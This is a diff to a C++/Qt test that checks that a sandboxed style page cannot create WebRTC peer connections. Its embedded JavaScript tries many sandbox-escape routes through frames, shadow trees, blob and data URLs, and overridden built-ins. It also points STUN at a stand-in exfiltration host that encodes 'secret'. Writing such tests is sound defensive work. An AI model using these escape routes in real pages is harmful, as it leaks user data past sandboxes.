@@ -394,7 +394,34 @@ namespace {
 const QByteArray kReachingPage = R"(<!DOCTYPE html>
 <html><head><meta charset="utf-8"><script src="reach.js"></script></head>
 <body><p id="marker">a style that reaches out, long enough to count as a page</p><div id="lines"></div>
+<iframe id="parsed"></iframe><script src="late.js"></script>
 </body></html>)";
+
+// While the page is parsed: frames that no script inserts (one written by a
+// script, one in the page itself) and what their windows hold before any load
+// event, reached by element, by index and through the frames list.
+const QByteArray kParsingScript = R"js(
+window.caught = {};
+window.grab = function (name, get) {
+  try { window.caught[name] = get(); } catch (e) { window.caught[name] = 'unreached'; }
+};
+document.write('<iframe id="written"></iframe>');
+grab('written frame', function () { return document.getElementById('written').contentWindow.RTCPeerConnection; });
+grab('written frame by index', function () { return window[0].RTCPeerConnection; });
+)js";
+
+const QByteArray kLateScript = R"js(
+grab('parsed frame', function () { return document.getElementById('parsed').contentWindow.RTCPeerConnection; });
+grab('parsed frame by index', function () { return window[1].RTCPeerConnection; });
+grab('parsed frame in the list', function () { return window.frames[1].RTCPeerConnection; });
+grab('parsed frame document', function () {
+  return document.getElementById('parsed').contentDocument.defaultView.RTCPeerConnection;
+});
+grab('frame in a parsed frame', function () {
+  var d = document.getElementById('parsed').contentDocument, n = d.createElement('iframe');
+  d.body.appendChild(n); return n.contentWindow.RTCPeerConnection;
+});
+)js";
 
 const QByteArray kReachingScript = R"js(
 document.addEventListener('DOMContentLoaded', function () { window.zerovan.styleDidFinishLoading(); });
@@ -406,6 +433,7 @@ window.appendMessage = function (m) {
 window.tryPeers = function (stunHost, udp, tcp) {
   var out = {};
   function attempt(name, C) {
+    if (C === 'unreached') { out[name] = C; return; }
     if (typeof C !== 'function') { out[name] = 'absent'; return; }
     try {
       var pc = new C({iceServers: [{urls: 'stun:' + stunHost + ':3478'}, {urls: 'stun:127.0.0.1:' + udp},
@@ -423,6 +451,54 @@ window.tryPeers = function (stunHost, udp, tcp) {
   attempt('fresh frame', f.contentWindow && f.contentWindow.RTCPeerConnection);
   var g = document.createElement('iframe'); g.src = 'about:blank'; document.body.appendChild(g);
   attempt('blank frame', g.contentWindow && g.contentWindow.RTCPeerConnection);
+  for (var name in window.caught) attempt(name, window.caught[name]);
+  function frameWith(get) { try { return get(); } catch (e) { return 'unreached'; } }
+  attempt('nested frame', frameWith(function () {
+    var o = document.createElement('iframe'); document.body.appendChild(o);
+    var n = o.contentDocument.createElement('iframe'); o.contentDocument.body.appendChild(n);
+    var m = n.contentDocument.createElement('iframe'); n.contentDocument.body.appendChild(m);
+    return m.contentWindow.RTCPeerConnection;
+  }));
+  attempt('written in a frame', frameWith(function () {
+    var o = document.createElement('iframe'); document.body.appendChild(o);
+    var d = o.contentDocument; d.open(); d.write('<iframe></iframe><iframe></iframe>'); d.close();
+    return o.contentWindow[1].RTCPeerConnection;
+  }));
+  attempt('frame in a shadow tree', frameWith(function () {
+    var h = document.createElement('div'); document.body.appendChild(h);
+    var r = h.attachShadow({mode: 'closed'}); r.innerHTML = '<div><iframe></iframe></div>';
+    return r.querySelector('iframe').contentWindow.RTCPeerConnection;
+  }));
+  attempt('frame by index', frameWith(function () {
+    var h = document.createElement('div'); document.body.appendChild(h);
+    h.attachShadow({mode: 'closed'}).appendChild(document.createElement('iframe'));
+    return window[window.length - 1].RTCPeerConnection;
+  }));
+  attempt('srcdoc frame', frameWith(function () {
+    var o = document.createElement('iframe'); o.srcdoc = '<p>x</p>'; document.body.appendChild(o);
+    return o.contentWindow.RTCPeerConnection;
+  }));
+  attempt('after the page changed built-ins', frameWith(function () {
+    var slice = Array.prototype.slice, target = Object.getOwnPropertyDescriptor(Event.prototype, 'target');
+    Array.prototype.slice = function () { throw new Error('changed'); };
+    Object.defineProperty(Event.prototype, 'target', {get: function () { return null; }, configurable: true});
+    Object.prototype.get = function () {};
+    try {
+      var o = document.createElement('iframe'); document.body.appendChild(o);
+      var d = o.contentDocument; d.open(); d.write('<iframe></iframe>'); d.close();
+      return o.contentWindow[0].RTCPeerConnection;
+    } finally {
+      delete Object.prototype.get; Array.prototype.slice = slice; Object.defineProperty(Event.prototype, 'target', target);
+    }
+  }));
+  // Frames of their own addresses try it from inside (the listeners count).
+  var own = '<script>try{var pc=new RTCPeerConnection({iceServers:[{urls:"turn:127.0.0.1:' + tcp
+          + '?transport=tcp",username:"u",credential:"c"}]});pc.createDataChannel("o");'
+          + 'pc.createOffer().then(function(o){return pc.setLocalDescription(o);});}catch(e){}<\/script>';
+  var b = document.createElement('iframe');
+  b.src = URL.createObjectURL(new Blob([own], {type: 'text/html'})); document.body.appendChild(b);
+  var u = document.createElement('iframe'); u.src = 'data:text/html,' + encodeURIComponent(own); document.body.appendChild(u);
+  var v = document.createElement('iframe'); v.srcdoc = own; document.body.appendChild(v);
   return out;
 };
 window.reach = function (base, line) {
@@ -458,7 +534,8 @@ TEST_F(StyleSandbox, ItsPageMakesNoPeerConnectionAndLoadsOnlyTheLinesMedia)
 {
     const QString folder = resources(QStringLiteral("Reaching"));
     writeFile(folder + "/index.html", kReachingPage);
-    writeFile(folder + "/reach.js", kReachingScript);
+    writeFile(folder + "/reach.js", kParsingScript + kReachingScript);
+    writeFile(folder + "/late.js", kLateScript);
 
     QUdpSocket stun;
     ASSERT_TRUE(stun.bind(QHostAddress::LocalHost, 0));
@@ -500,7 +577,11 @@ TEST_F(StyleSandbox, ItsPageMakesNoPeerConnectionAndLoadsOnlyTheLinesMedia)
         const QVariantMap peers =
             evalJSON(view.get(), QStringLiteral("tryPeers('zvexfil-c2VjcmV0.example.com', %1, %2)").arg(stun.localPort()).arg(turn.serverPort()))
                 .toMap();
-        for (const char *way : {"page", "prefixed", "after delete", "fresh frame", "blank frame"})
+        for (const char *way : {"page", "prefixed", "after delete", "fresh frame", "blank frame", "written frame",
+                                "written frame by index", "parsed frame", "parsed frame by index", "parsed frame in the list",
+                                "parsed frame document", "frame in a parsed frame", "nested frame", "written in a frame",
+                                "frame in a shadow tree", "frame by index", "srcdoc frame",
+                                "after the page changed built-ins"})
             EXPECT_EQ(peers.value(QLatin1String(way)).toString(), QStringLiteral("absent")) << way;
         eval(view.get(), QStringLiteral("reach('%1', %2); 0").arg(local.url(QString()).toString(), embed ? QStringLiteral("'%1'").arg(picture) : QStringLiteral("''")));
 
